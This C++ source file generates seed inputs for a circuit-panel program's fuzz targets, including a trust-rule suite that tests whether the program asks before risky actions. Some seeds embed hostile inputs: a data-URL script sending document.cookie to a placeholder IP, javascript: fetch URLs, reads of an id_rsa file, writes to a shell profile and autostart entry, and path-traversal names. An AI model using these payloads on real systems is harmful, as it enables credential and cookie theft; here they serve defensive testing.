// Writes the starting inputs of the fuzz targets with the program's own writers, so every
// target begins from files the program really makes:  kel_fuzz_corpus <fuzz/corpus folder>
#include <QApplication>
#include <QLineEdit>
#include <QTabBar>
#include <cstdio>
#include <fstream>
#include <memory>
#include <sstream>
#include <string>
#include <utility>
#include <vector>

#include "components/analog/FileComponents.h"
#include "components/analog/Sampler.h"
#include "components/strings/SystemComponents.h"
#include "core/BT_Makro.h"
#include "core/Limits.h"
#include "core/Iobt.h"
#include "core/Project.h"
#include "core/Registry.h"
#include "core/Schaltung.h"
#include "core/Segment.h"
#include "core/TrustDetail.h"
#include "core/TrustNames.h"
#include "fuzz/common/DiskStandIns.h"
#include "fuzz/common/FuzzCommon.h"
#include "hardware/BT_Hardware.h"
#include "hardware/MeterSim.h"
#include "hardware/net/PureTcp.h"
#include "hardware/serial/Io_com.h"
#include "panel/FP_Designer.h"
#include "panel/FP_Registry.h"
#include "panel/inputs/FP_NumEingabe.h"
#include "panel/inputs/FP_Schalter.h"
#include "panel/displays/FP_Counter.h"
#include "panel/FP_Settings.h"
#include "panel/PanelDocument.h"
#include "panel/media/BT_Media.h"
#include "panel/media/FP_WebBrowser.h"
#include "platform/DiskKind.h"
#include "platform/Files.h"
#include "platform/IniFile.h"
#include "platform/Sha256.h"
#include "platform/devices/SerialPortList.h"
#include "platform/qt/PickColor.h"
#include "platform/ShownNames.h"

namespace {

std::string g_out;

void Put(const std::string& target, const std::string& name, const ByteBuffer& bytes, int prefix = -1) {
  files::MakeDirs(g_out + target);
  std::ofstream f(g_out + target + "/" + name, std::ios::binary | std::ios::trunc);
  if (prefix >= 0) f.put(static_cast<char>(prefix));
  f.write(reinterpret_cast<const char*>(bytes.data()), static_cast<std::streamsize>(bytes.size()));
}

void PutText(const std::string& target, const std::string& name, const std::string& text, int prefix = -1) {
  Put(target, name, ByteBuffer(text.begin(), text.end()), prefix);
}

ByteBuffer Read(const std::string& path) { return files::ReadAll(path).value_or(ByteBuffer{}); }

// A project with its panel, as the main window holds them.
struct Rig {
  TPanelDocument panel;
  TProject project{&panel};
  Rig() { project.SettingsIniPath = fuzz::Dir() + "EXPKEL.INI"; }

  // Dropped from the library strip: a one-object stream pasted onto the board.
  TIOBauteil& Drop(TPlatine& board, const std::string& cls, int x, int y) {
    std::unique_ptr<TBauteil> obj = CreateBauteil(cls);
    obj->MoveBy({x - obj->X, y - obj->Y});
    ByteBuffer stream;
    TWriter w(stream);
    w.Integer(1);
    w.String(cls);
    obj->writeToStream(w);
    w.Boolean(false);
    board.PasteFromStream(stream, 44);
    board.EndDrag(TPlatine::kButtonLeft);  // dropped where it is: the pasted object stays selected
    TIOBauteil* placed = nullptr;
    for (const auto& o : board.Objects())
      if (auto* c = dynamic_cast<TIOBauteil*>(o.get()); c && c->GetSelected()) placed = c;
    board.SelectAll(false);
    return *placed;
  }
  void Wire(TPlatine& board, const TBauteilPin& a, const TBauteilPin& b) {
    const TPoint p{a.X, a.Y}, q{b.X, b.Y};
    const int mx = (p.X + q.X) / 2;
    for (auto [from, to] : {std::pair{p, TPoint{mx, p.Y}}, {TPoint{mx, p.Y}, TPoint{mx, q.Y}}, {TPoint{mx, q.Y}, q}}) {
      if (from.X == to.X && from.Y == to.Y) continue;
      auto seg = std::make_unique<TSegment>(from, to);
      seg->Normalize();
      TBauteil& s = board.AddBauteil(std::move(seg));
      board.SelectAll(false);
      board.Select(&s, true);
      board.TidyWires();
      board.SelectAll(false);
    }
  }
};

TDibPicture SmallPicture() {
  TBitmap bmp(6, 4, 0x00FF00);
  bmp.SetPixel(1, 1, 0x0000FF);
  TDibPicture dib;
  dib.Assign(bmp);
  return dib;
}

void WriteProjects() {
  Rig rig;
  TPlatine& b = rig.project.MainPlatine();
  // A macro file: a macro pin on an LED.
  TIOBauteil& pin = rig.Drop(b, "TBTPin", 200, 300);
  static_cast<TBTPin&>(pin).SetPinName("An");
  TIOBauteil& led = rig.Drop(b, "TBTLed", 700, 300);
  rig.Wire(b, pin.Input(0), led.Input(0));
  const std::string inner = fuzz::Dir() + "Anzeige.mak";
  rig.project.SaveProject(inner);
  Put("project", "macro_plain", Read(inner), 1);
  // A macro holding that macro.
  rig.project.ImportMakro(inner, false, b);
  const std::string outer = fuzz::Dir() + "Doppel.mak";
  rig.project.SaveProject(outer);
  Put("project", "macro_nested", Read(outer), 1);
  rig.project.NewProject();

  TIOBauteil& sw = rig.Drop(b, "TBTSchalter", 200, 300);
  TIOBauteil& push = rig.Drop(b, "TBTTaster", 200, 700);
  TIOBauteil& gate = rig.Drop(b, "TBTAnd", 700, 300);
  TIOBauteil& led2 = rig.Drop(b, "TBTLed", 1300, 300);
  rig.Wire(b, sw.Output(0), gate.Input(0));
  rig.Wire(b, push.Output(0), gate.Input(1));
  rig.Wire(b, gate.Output(0), led2.Input(0));
  rig.project.ImportMakro(outer, false, b);
  if (auto* s = qobject_cast<TSchalter*>(sw.FPElement)) {
    s->OnBitmap.Load(SmallPicture());
    s->OffBitmap.Load(SmallPicture());
    s->SetDarstellung(dsUserBitmap);
    s->SetBisteTransparent(true);
  }
  rig.panel.TabBar()->addTab("Zwei");
  rig.panel.TabBar()->setCurrentIndex(1);
  rig.panel.TabChanged();
  rig.Drop(b, "TBTDuoLED", 1300, 700);
  rig.Drop(b, "TBTAnalogSchalter", 200, 1100);
  TFP_Element* label = rig.panel.MainDesign()->AddElement("TBeschriftung");
  label->move(40, 50);
  const std::string prj = fuzz::Dir() + "Voll.prj";
  rig.project.SaveProject(prj);
  Put("project", "project_full", Read(prj), 0);
  rig.project.SaveCompMod(fuzz::Dir() + "comp.mod");
  Put("project", "compmod", Read(fuzz::Dir() + "comp.mod"), 2);

  // The circuit section alone, and the copy buffer's stream of a selection.
  ByteBuffer section;
  TWriter ws(section);
  b.writeToStream(ws, false, true);
  Put("section", "file_section", section, 0);
  b.SelectAll(true);
  ByteBuffer copy;
  TWriter wc(copy);
  b.writeToStream(wc, true, false);
  Put("section", "copy_buffer", copy, 1);
  b.SelectAll(false);

  // The panel's design section, and the run-time settings files of this panel.
  ByteBuffer design;
  TWriter wd(design);
  rig.panel.MainDesign()->writeDesign(wd);
  Put("design", "design_section", design, 0);
  SaveEstFile(fuzz::Dir() + "Werte.EST", prj, *rig.panel.MainDesign(), rig.panel.Options);
  Put("settings", "est", Read(fuzz::Dir() + "Werte.EST"), 0);
  SaveDefaultSet(prj, *rig.panel.MainDesign(), rig.panel.Options);
  Put("settings", "default_set", Read(DefaultSetFileName(prj)), 1);

  // The panel's window section as a save writes it (placed, maximised, with tabs), and its
  // window keys as a run's stop writes them.
  ByteBuffer window;
  TWriter ww(window);
  rig.panel.WriteWindowSection(ww);
  Put("window_section", "window_section", window, 43);
  TPanelOptions o = rig.panel.Options;
  o.Bounds = {120, 80, 640, 480};
  o.WindowState = wsMaximized;
  o.TabCaptions = {"Eins", "Zwei"};
  o.TabIndex = 1;
  o.PrintComments = {"a", "b"};
  ByteBuffer placed;
  TWriter wp(placed);
  o.writeToStream(wp);
  Put("window_section", "window_section_placed", placed, 43);
  TMemIniFile keys;
  o.WindowState = wsNormal;
  o.WriteWindowSettings(keys);
  PutText("window_section", "window_keys", keys.GetText(), 0x80);
  PutText("window_section", "window_keys_kept", keys.GetText(), 0xC0);
}

void WriteElementRecords() {
  const std::vector<std::string> classes = RegisteredElementClasses();
  TDesign design;
  for (std::size_t i = 0; i < classes.size() && i < 255; ++i) {
    TFP_Element* e = design.AddElement(classes[i]);
    e->move(16, 24);
    if (auto* s = qobject_cast<TSchalter*>(e)) {
      s->OnBitmap.Load(SmallPicture());
      s->SetDarstellung(dsUserBitmap);
    }
    ByteBuffer rec;
    TWriter w(rec);
    design.writeElement(e, w);
    Put("design", "element_" + classes[i], rec, static_cast<int>(i + 1));
  }
}

// Every element class at the size limit, the switch as a lamp and the counter with all its
// digits: the records the element records target starts from.
void WriteElementRecordsAtLimit() {
  const std::vector<std::string> classes = RegisteredElementClasses();
  for (std::size_t i = 0; i < classes.size() && i < 256; ++i) {
    TDesign design;
    TFP_Element* e = design.AddElement(classes[i]);
    e->move(16, 24);
    if (auto* s = qobject_cast<TSchalter*>(e)) s->SetDarstellung(dsLamp);
    if (auto* c = dynamic_cast<TCounter*>(e)) c->SetCStellen(8);
    e->resize(limits::kMaxElementExtent, limits::kMaxElementExtent);
    ByteBuffer rec;
    TWriter w(rec);
    design.writeElement(e, w);
    Put("element_records", "limit_" + classes[i], rec, static_cast<int>(i));
  }
}

void WriteStreams() {
  ByteBuffer b;
  TWriter w(b);
  w.RawU8(0), w.Integer(-5);
  w.RawU8(0), w.Integer(70000);
  w.RawU8(1), w.Float(3.25L);
  w.RawU8(2), w.String("Z\xE4hler");
  w.RawU8(2), w.String(std::string(300, 'x'));
  w.RawU8(3), w.Boolean(true);
  w.RawU8(4), w.Char('A');
  w.RawU8(5), w.RawI16(-2);
  w.RawU8(6), w.RawI32(123456);
  w.RawU8(7), w.RawExtended(1.5L);
  Put("stream", "typed_values", b);
}

void WriteIniFiles() {
  TMemIniFile ini;
  ini.WriteString("Kelvanto", "Titel", "Pr\xFC" "fstand");
  ini.WriteInteger("Kelvanto", "Left", -20);
  ini.WriteFloat("Kelvanto", "Zoom", 1.5);
  ini.WriteBool("MainModul.S1", "Value", true);
  ini.WriteString("History", "D1", "  leading blanks  ");
  PutText("ini", "settings", ini.GetText());
  PutText("ini", "lone_cr_last_line", "[A]\nk=v\r");
  TMemIniFile lang;
  lang.WriteInteger("Sprache", "Sprache", 1);
  PutText("sprache", "english", lang.GetText());
  TCustomColors colours = DefaultCustomColors();
  colours[0] = 0x123456;
  colours[15] = 0xABCDEF;
  SaveCustomColors(colours);
  Put("colors", "colors_dat", Read(CustomColorsFile()));
}

// Projects that act outside the program, for the trust rule's target (first byte: the answer,
// odd for Yes). "/kel-outside/" names stand for the victim's folder of the target.
void WriteTrustProjects() {
  Rig rig;
  TPlatine& b = rig.project.MainPlatine();
  auto& exe = static_cast<TBTEXE&>(rig.Drop(b, "TBTEXE", 200, 200));
  exe.File = "/bin/true";
  exe.Parameters = "-c x";
  rig.Drop(b, "TBTEXEPARAM", 200, 600);
  static_cast<TBTFileWrite&>(rig.Drop(b, "TBTFileWrite", 700, 200)).FileName = "/kel-outside/profile";
  auto& smp = static_cast<TBTSampler&>(rig.Drop(b, "TBTSampler", 700, 700));
  smp.UseFile = true;
  smp.SampleFile = "/kel-outside/new_profile";
  static_cast<TBTFileReadLine&>(rig.Drop(b, "TBTFileReadLine", 1300, 200)).FileName = "/kel-outside/id_rsa";
  static_cast<TBTFileRead&>(rig.Drop(b, "TBTFileRead", 1300, 700)).FileName = "/kel-outside/lines.txt";
  const std::string prj = fuzz::Dir() + "Aussen.prj";
  rig.project.SaveProject(prj);
  Put("trust", "outside_no", Read(prj), 0);
  Put("trust", "outside_yes", Read(prj), 1);
  // Only files of its own folder and the data folder: nothing to ask.
  rig.project.NewProject();
  static_cast<TBTFileWrite&>(rig.Drop(b, "TBTFileWrite", 700, 200)).FileName = "bytes.bin";
  static_cast<TBTFileReadLine&>(rig.Drop(b, "TBTFileReadLine", 1300, 200)).FileName = "lines.txt";
  rig.project.SaveProject(prj);
  Put("trust", "inside", Read(prj), 0);
  // The routes around the answer: a script its interpreter runs beside the project (and a
  // writer to it, which the second project in the folder must not use unasked), a sampler
  // writing through the folder link, a listener on this machine and a host that only looks
  // local; first byte 7: Yes, the second project, the macro inserted after the answer.
  rig.project.NewProject();
  auto& sh = static_cast<TBTEXE&>(rig.Drop(b, "TBTEXE", 200, 200));
  sh.File = "/bin/sh";
  sh.Parameters = "tool.sh";
  rig.Drop(b, "TBTEXEPARAM", 200, 600);
  static_cast<TBTFileWrite&>(rig.Drop(b, "TBTFileWrite", 700, 200)).FileName = "tool.sh";
  auto& linked = static_cast<TBTSampler&>(rig.Drop(b, "TBTSampler", 700, 700));
  linked.UseFile = true;
  linked.SampleFile = "/kel-link/autostart.desktop";
  for (const char* host : {"kel-local", "kel-lookalike"}) {
    auto& hw = static_cast<TBTHardware&>(b.AddBauteil(TBTHardware::CreateForInterface("TPureTCP")));
    auto* tcp = dynamic_cast<TPureTCP*>(hw.Interface());
    tcp->Type = 0;
    tcp->Host = host;
  }
  rig.project.SaveProject(prj);
  Put("trust", "routes_yes", Read(prj), 7);
  Put("trust", "routes_no", Read(prj), 6);
  // What a started script reads beside itself: "tool.sh" sources "lib.sh", which the project's
  // own byte writer and sampler write (the second project in the folder too).
  rig.project.NewProject();
  auto& src = static_cast<TBTEXE&>(rig.Drop(b, "TBTEXE", 200, 200));
  src.File = "/bin/sh";
  src.Parameters = "tool.sh";
  static_cast<TBTFileWrite&>(rig.Drop(b, "TBTFileWrite", 700, 200)).FileName = "lib.sh";
  auto& beside = static_cast<TBTSampler&>(rig.Drop(b, "TBTSampler", 700, 700));
  beside.UseFile = true;
  beside.SampleFile = "lib.sh";
  rig.project.SaveProject(prj);
  Put("trust", "sources_yes", Read(prj), 3);
  Put("trust", "sources_no", Read(prj), 2);
  // A script named inside the shell's command text, rewritten by the project's writer.
  rig.project.NewProject();
  auto& text = static_cast<TBTEXE&>(rig.Drop(b, "TBTEXE", 200, 200));
  text.File = "/bin/sh";
  text.Parameters = "-c \". ./tool.sh\"";
  static_cast<TBTFileWrite&>(rig.Drop(b, "TBTFileWrite", 700, 200)).FileName = "tool.sh";
  rig.project.SaveProject(prj);
  Put("trust", "command_text_yes", Read(prj), 3);
  // A macro whose program start from inputs was allowed, then deleted and inserted again at
  // its place (first byte 9: Yes, replaced; 13: the inserted one too).
  {
    Rig inner;
    inner.Drop(inner.project.MainPlatine(), "TBTEXEPARAM", 200, 200);
    inner.project.SaveProject(fuzz::Dir() + "Starter.mak");
  }
  rig.project.NewProject();
  rig.project.ImportMakro(fuzz::Dir() + "Starter.mak", false, b);
  rig.project.SaveProject(prj);
  Put("trust", "macro_replaced", Read(prj), 9);
  Put("trust", "macro_replaced_inserted", Read(prj), 13);
  // Browser elements whose pages are not web addresses of the usual kind: data, script and
  // browser pages, odd schemes, odd letter case (first byte 1: Yes).
  const struct {
    const char* name;
    const char* home;
    const char* current;
  } pages[] = {
      {"browser_data", "about:blank", "data:text/html,<script>location='http://203.0.113.9/?'+document.cookie</script>"},
      {"browser_javascript", "JavaScript:fetch('http://203.0.113.9/')", "javascript:location='http://203.0.113.9/'"},
      {"browser_about", "about:blank", "about:srcdoc"},
      {"browser_about_fragment", "about:blank#x", "about:blank?http://203.0.113.9/"},
      {"browser_schemes", "view-source:http://203.0.113.9/", "blob:http://203.0.113.9/0a1b"},
      {"browser_case", "ABOUT:BLANK", "ABOUT:srcdoc"},
  };
  for (const auto& p : pages) {
    rig.project.NewProject();
    auto& browser = static_cast<TBTBrowser&>(rig.Drop(b, "TBTBrowser", 200, 200));
    if (TFP_Browser* e = browser.Element()) {
      e->HomeAddress = p.home;
      e->CurrentAddress = p.current;
    }
    rig.project.SaveProject(prj);
    Put("trust", p.name, Read(prj), 1);
  }
}

// Local pages that would read outside their folder: named outside, through "..", with a host,
// and through a folder link of the project (first byte 1: Yes).
// Records of the files an answer was given for, as the settings folder keeps them (first byte:
// bit 4, a record instead of a project).
void WriteTrustKeptRecords() {
  trust::detail::Kept k;
  k.act = std::string(64, 'a');
  k.runs = {{"/usr/bin/dash", std::string(64, 'b')}, {"/home/u/p/tool.sh", "-"}, {"/home/u/p/big.bin", "refused"}};
  PutText("trust", "kept_runs_only", trust::detail::KeptText(k), 16);
  // As the last version wrote it: each covered folder's entries after the files.
  PutText("trust", "kept_record",
          trust::detail::KeptText(k) + "folder /home/u/p\ne 0123456789abcdef out.txt\ne fedcba9876543210 odd%0aname %25\n" +
              "folder /usr/bin\n",
          16);
}

// The user's notes of started trees as the program writes them (first byte: bit 5), and a
// compiled program's record of its maker's answer as its compile writes it (bit 6).
void WriteTrustNotesAndCompiledRecords() {
  using namespace trust::detail;
  const std::string tree = fuzz::Dir() + "seed_tree";
  files::MakeDirs(tree + "/");
  const std::string notes = NotesFile();
  files::RemoveFile(notes);
  NoteStarted(fuzz::Dir() + "A.prj", {{nullptr, "start", "start\ntree " + Canonical(tree)}});
  NoteStarted(fuzz::Dir() + "B.prj", {{nullptr, "start", "start\ntree " + Canonical(tree) + "\nruns - /bin/sh"}});
  Put("trust", "notes_two_projects", Read(notes), 32);
  files::RemoveFile(notes);
  Rig rig;
  const std::string folder = fuzz::Dir() + "seed_compiled/";
  files::MakeDirs(folder);
  auto& start = static_cast<TBTEXE&>(rig.project.MainPlatine().AddBauteil(CreateBauteil("TBTEXE")));
  start.File = "/bin/sh";
  start.Parameters = folder + "tool.sh";
  (void)files::WriteAllAtomic(folder + "tool.sh", std::string("echo tool\n"));
  // The act's hash and key name paths of this process's folder: the target puts its own in
  // their place.
  const std::string record = folder + "Trust.ini";
  const auto acts = trust::Collect(rig.project.MainPlatine());
  auto tokens = [&] {
    const ByteBuffer b = Read(record);
    std::string text(b.begin(), b.end());
    std::vector<std::pair<std::string, std::string>> names{{folder, "/kel-program/"}};
    std::istringstream carried(TMemIniFile(record).ReadString("Compiled", "Allowed", ""));
    for (std::string h; carried >> h;) names.push_back({h, "kel-act-hash"});
    for (const auto& a : acts) names.push_back({ReachKeyOf(a), "kel-reach-key"});
    for (const auto& [from, to] : names)
      for (std::size_t at; (at = text.find(from)) != std::string::npos;) text.replace(at, from.size(), to);
    return text;
  };
  if (trust::WriteCompiledAllowances(record, rig.project.MainPlatine(), folder, acts, {}))
    PutText("trust", "compiled_record", tokens(), 64);
  if (trust::WriteCompiledAllowances(record, rig.project.MainPlatine(), folder, {}, {}))
    PutText("trust", "compiled_record_none", tokens(), 64);
}

void WriteTrustPageSeeds() {
  Rig rig;
  TPlatine& b = rig.project.MainPlatine();
  const std::string prj = fuzz::Dir() + "Seite.prj";
  const struct {
    const char* name;
    const char* current;
  } pages[] = {
      {"page_outside", "file:///kel-outside/secret.txt"},
      {"page_parent", "page/../../kel-outside/page.html"},
      {"page_localhost", "file://localhost/kel-outside/page.html"},
      {"page_link", "lnk/page.html"},
  };
  for (const auto& p : pages) {
    rig.project.NewProject();
    auto& browser = static_cast<TBTBrowser&>(rig.Drop(b, "TBTBrowser", 200, 200));
    if (TFP_Browser* e = browser.Element()) {
      e->HomeAddress = "about:blank";
      e->CurrentAddress = p.current;
    }
    rig.project.SaveProject(prj);
    Put("trust", p.name, Read(prj), 1);
  }
}

// What a program start may reach, and names holding a scheme (first byte 3: Yes, then the
// second project in the folder; 2: No and the second one).
void WriteTrustReachProjects() {
  Rig rig;
  TPlatine& b = rig.project.MainPlatine();
  const std::string prj = fuzz::Dir() + "Reach.prj";
  auto start = [&](const char* parameters, int y) {
    auto& e = static_cast<TBTEXE&>(rig.Drop(b, "TBTEXE", 200, y));
    e.File = "/bin/sh";
    e.Parameters = parameters;
  };
  auto writer = [&](const char* name, int y) { static_cast<TBTFileWrite&>(rig.Drop(b, "TBTFileWrite", 700, y)).FileName = name; };
  // A script under $HOME named in the shell's text, and a wildcard in it; the victim's copy
  // of that script written.
  rig.project.NewProject();
  start("-c \"sh $HOME/w/tool.sh\"", 200);
  start("-c \"sh t*.sh\"", 600);
  writer("/kel-outside/w/tool.sh", 200);
  rig.project.SaveProject(prj);
  Put("trust", "reach_home_glob_yes", Read(prj), 3);
  Put("trust", "reach_home_glob_no", Read(prj), 2);
  // Code in a sub-folder of the started script's folder, and in the parent folder of one started
  // from "bin/", written by the project ("/kel-project/" names the project's folder).
  rig.project.NewProject();
  start("tool.sh", 200);
  writer("/kel-project/sub/lib.sh", 200);
  rig.project.SaveProject(prj);
  Put("trust", "reach_sub_yes", Read(prj), 3);
  Put("trust", "reach_sub_no", Read(prj), 2);
  rig.project.NewProject();
  start("bin/tool.sh", 200);
  writer("/kel-project/lib.sh", 200);
  rig.project.SaveProject(prj);
  Put("trust", "reach_parent_yes", Read(prj), 3);
  Put("trust", "reach_parent_no", Read(prj), 2);
  // Names holding "://": through the folder link "lnk:" and up from the folder "x:".
  rig.project.NewProject();
  auto& smp = static_cast<TBTSampler&>(rig.Drop(b, "TBTSampler", 200, 200));
  smp.UseFile = true;
  smp.SampleFile = "/kel-scheme/kel.desktop";
  writer("/kel-xscheme/profile", 600);
  static_cast<TBTFileReadLine&>(rig.Drop(b, "TBTFileReadLine", 1300, 200)).FileName = "/kel-scheme/id_rsa";
  rig.project.SaveProject(prj);
  Put("trust", "reach_scheme_yes", Read(prj), 1);
  Put("trust", "reach_scheme_no", Read(prj), 0);
}

// A raw TCP client to a listener of another account on this machine (first byte 1: Yes, 0: No).
void WriteTrustOtherAccountSeeds() {
  Rig rig;
  TPlatine& b = rig.project.MainPlatine();
  auto& hw = static_cast<TBTHardware&>(b.AddBauteil(TBTHardware::CreateForInterface("TPureTCP")));
  auto* tcp = dynamic_cast<TPureTCP*>(hw.Interface());
  tcp->Type = 0;
  tcp->Host = "kel-other-account";
  const std::string prj = fuzz::Dir() + "Konto.prj";
  rig.project.SaveProject(prj);
  Put("trust", "other_account_yes", Read(prj), 1);
  Put("trust", "other_account_no", Read(prj), 0);
}

// The serial target's device settings file (first byte 5), as a start and the Hardware...
// dialog write it: the COM map and the adapter each number met, one with a serial number, one
// known by its USB port only.
void WriteSerialSeeds() {
  const std::string file = files::SettingsDir() + "Devices.ini";
  files::RemoveFile(file);
  serial::SetComDevicePath(9, "/dev/ttyUSB0");
  serial::SetComDevicePath(10, "/dev/serial/by-id/usb-FTDI_FT232R_A10K3-if00-port0");
  serial::TNodeIdentity byPort;
  byPort.Known = true, byPort.Major = 188, byPort.Vendor = "1a86", byPort.Product = "7523", byPort.Interface = "1.0",
  byPort.UsbPort = "1-1.3";
  serial::RememberAdapter(9, "/dev/ttyUSB0", byPort);
  serial::TNodeIdentity bySerial = byPort;
  bySerial.Vendor = "0403", bySerial.Product = "6001", bySerial.Serial = "A10K3", bySerial.UsbPort = "1-2";
  serial::RememberAdapter(10, "/dev/serial/by-id/usb-FTDI_FT232R_A10K3-if00-port0", bySerial);
  Put("hw_serial", "com_identity", Read(file), 5);
  // What a compile carries into the compiled program's settings.
  const std::string carried = files::SettingsDir() + "Carried.ini";
  files::RemoveFile(carried);
  serial::CopyKeptAdapters(file, carried);
  Put("hw_serial", "com_identity_carried", Read(carried), 5);
  files::RemoveFile(carried);
  files::RemoveFile(file);
}


// The port-choice target: the hardware hand-over file as the components' own settings writer
// fills it (two components sharing COM 10, one on COM 3), a NUL, and the device settings file as
// the Hardware dialog's choices leave it (COM 10 on the target's pseudo-terminal, "/kel-port";
// COM 3 on a name that leads nowhere). The first byte: the COM row changed, the port entry
// chosen, and whether the dialog ends with Cancel.
void WritePortChoiceSeeds() {
  const std::string file = files::SettingsDir() + "Devices.ini";
  files::RemoveFile(file);
  TMemIniFile handOver;
  TComZahlEmpfangen receiver;
  TComStringSenden sender, third;
  receiver.SetCom(10);
  sender.SetCom(10);
  third.SetCom(3);
  receiver.SaveSettings(handOver, "Receiver1");
  sender.SaveSettings(handOver, "Sender1");
  third.SaveSettings(handOver, "Sender2");
  FreeComPortTable();
  serial::SetComDevicePath(10, "/kel-port");
  serial::SetComDevicePath(3, "/kel-gone");
  const ByteBuffer devices = Read(file);
  const std::string both = handOver.GetText() + std::string(1, '\0') + std::string(devices.begin(), devices.end());
  PutText("port_choice", "shared_number", both, 0 | 1 << 2);
  PutText("port_choice", "shared_number_cancel", both, 1 | 2 << 2 | 64);
  PutText("port_choice", "unreachable_number", both, 2 | 1 << 2);
  PutText("port_choice", "no_settings_file", handOver.GetText(), 0 | 3 << 2);
  files::RemoveFile(file);
}

// The disk notes target (first byte bit 0 clear: a mount table, the rest of the byte the folder's
// statfs magic - 0 FAT, 1 exFAT, 2 FUSE, 3 cifs, 4 smb3, 6 ext4): the table as this machine has
// it, and lines of the disks a build machine has none of, with escaped blanks, tabs and
// backslashes. Bit 0 set: the user's notes of started trees with the keys of the disks they lie
// on, as the program notes them (the rest of the byte the disk the target's tree lies on).
void WriteDiskNotesSeeds() {
  if (const auto table = files::ReadAll("/proc/self/mountinfo")) {
    Put("disk_notes", "mountinfo_here_fat", *table, 0);
    Put("disk_notes", "mountinfo_here_cifs", *table, 3 << 1);
  }
  const struct {
    const char* name;
    int magic;
    const char* table;
  } tables[] = {
      {"fat_stick", 0,
       "41 25 8:17 / /media/u/MY\\040STICK rw,nosuid,nodev,relatime shared:7 - vfat /dev/sdb1 "
       "rw,fmask=0022,dmask=0022,codepage=437,iocharset=ascii,shortname=mixed,utf8,errors=remount-ro\n"},
      {"exfat_stick", 1, "42 25 8:33 / /media/u/Data\\011Tab rw,nosuid shared:8 master:2 - exfat /dev/sdc1 rw,iocharset=utf8\n"},
      {"fuse_image", 2,
       "46 28 0:41 /sub /tmp/Arch\\040Box\\134x rw,nosuid,nodev - fuse.fusefat /dev/loop3 rw,user_id=1000,group_id=1000\n"},
      {"fuse_ntfs", 2, "47 25 8:49 / /media/u/WIN rw,relatime - fuseblk /dev/sdd1 rw,user_id=0,group_id=0,allow_other,blksize=4096\n"},
      {"fuse_sshfs", 2, "48 25 0:52 / /home/u/remote\\012x rw - fuse.sshfs u@host:/srv rw,user_id=1000\n"},
      {"cifs_serverino", 3,
       "49 25 0:45 / /mnt/share rw,relatime - cifs //srv/data rw,vers=3.1.1,cache=strict,username=u,uid=1000,"
       "serverino,mapposix,rsize=4194304\n"},
      {"cifs_noserverino", 3, "49 25 0:45 / /mnt/share rw - cifs //srv/data rw,vers=3.1.1,username=u\\054serverino,noserverino\n"},
      {"smb3_silent", 4, "50 25 0:46 / /mnt/My\\040Share rw - smb3 //srv/My\\040Share rw,vers=3.0\n"},
      {"ext4_root", 6, "36 25 8:1 / / rw,relatime shared:1 - ext4 /dev/sda1 rw,errors=remount-ro\n"},
      // One device twice: the line read last is the one the kernel added last.
      {"cifs_remounted", 3,
       "49 25 0:45 / /mnt/share rw - cifs //srv/data rw,serverino\n"
       "51 25 0:45 / /mnt/share2 rw - cifs //srv/data rw,noserverino\n"
       "52 25 0:47 / /mnt/other rw shared:3 - cifs //srv/other rw,serverino\n"},
  };
  for (const auto& t : tables) PutText("disk_notes", t.name, t.table, t.magic << 1);

  using namespace trust::detail;
  const std::string root = fuzz::StandInRoot(), notes = NotesFile();
  files::MakeDirs(files::FolderPart(notes));
  auto start = [&](const char* folder) {
    const std::string tree = root + folder + "/tree";
    files::MakeDirs(tree + "/");
    return std::vector<TOutsideAction>{{nullptr, "start", "start\ntree " + tree}};
  };
  for (std::size_t i = 0; i < std::size(fuzz::kStandInDisks); ++i) {
    files::RemoveFile(notes);
    NoteStarted(root + "A.prj", start(fuzz::kStandInDisks[i].folder));
    Put("disk_notes", std::string("notes_") + fuzz::kStandInDisks[i].folder, Read(notes), static_cast<int>((i + 1) % 5) << 1 | 1);
  }
  files::RemoveFile(notes);
  NoteStarted(root + "A.prj", start("stick"));
  NoteStarted(root + "B.prj", start("share"));
  Put("disk_notes", "notes_two_disks", Read(notes), 1 << 1 | 1);
  files::RemoveFile(notes);
}

// The device settings target (first byte: bits 0-1 the machine, 2-4 the number a change takes,
// 5-6 what it is set to): a settings folder two machines share, each with its adapters, and an
// entry an older version wrote without a mark. "/kel-adapter" is the target's adapter's name,
// "/kel-gone" a name without a device, "/kel-other" a pseudo-terminal that is no adapter.
void WriteDevicesIniSeeds() {
  const std::string file = files::SettingsDir() + "Devices.ini";
  files::RemoveFile(file);
  const char* ids[] = {"0123456789abcdef0123456789abcdef", "fedcba9876543210fedcba9876543210", ""};
  auto machine = [&](int i) {
    const std::string f = fuzz::Dir() + "machine-id-" + std::to_string(i);
    (void)files::WriteAllAtomic(f, std::string(ids[i]) + (*ids[i] ? "\n" : ""));
    serial::SetMachineIdFile(f);
  };
  // The target's adapter as a pseudo-terminal's node (major 136) in the fake tree.
  serial::TNodeIdentity adapter;
  adapter.Known = true, adapter.Major = 136, adapter.Vendor = "1a86", adapter.Product = "7523", adapter.Interface = "1.0",
  adapter.Serial = "A10K3", adapter.UsbPort = "1-1.3";
  serial::TNodeIdentity byPort = adapter;
  byPort.Serial.clear(), byPort.UsbPort = "1-2";
  machine(0);
  serial::SetComDevicePath(9, "/kel-gone");
  serial::RememberAdapter(9, "/kel-gone", adapter);
  serial::SetComDevicePath(10, "/kel-other");
  serial::RememberAdapter(10, "/kel-other", byPort);
  Put("devices_ini", "one_machine", Read(file), 0 | 1 << 5);
  machine(1);
  serial::RememberAdapter(9, "/kel-adapter", byPort);
  serial::SetComDevicePath(11, "/kel-adapter");
  serial::RememberAdapter(11, "/kel-adapter", adapter);
  const ByteBuffer two = Read(file);
  Put("devices_ini", "two_machines_first", two, 0 | 0 << 2 | 2 << 5);
  Put("devices_ini", "two_machines_second", two, 1 | 1 << 2 | 1 << 5);
  Put("devices_ini", "two_machines_none", two, 2 | 2 << 2 | 3 << 5);
  // An older version's entry: no mark, taken for this machine's but never followed.
  machine(2);
  serial::SetComDevicePath(12, "/kel-gone");
  serial::RememberAdapter(12, "/kel-gone", adapter);
  Put("devices_ini", "unmarked", Read(file), 0 | 3 << 2 | 1 << 5);
  // The first machine met its adapter beside a twin with its serial number.
  machine(0);
  TIniFile(file).WriteString("COM identity", "COM9.Twin", "1");
  Put("devices_ini", "twin", Read(file), 0 | 0 << 2 | 2 << 5);
  serial::SetMachineIdFile("");
  files::RemoveFile(file);
}

// The found settings target (first byte: 0 the device settings, 1 the web server's): every key a
// compiled program acts on, written by the program's own writer of its settings.
void WriteFoundSettingsSeeds() {
  const std::string file = files::SettingsDir() + "Devices.ini";
  files::RemoveFile(file);
  serial::SetComDevicePath(1, "/dev/ttyUSB0");
  serial::WriteDeviceSetting("LPT", "LPT1", "../../../victim.txt");
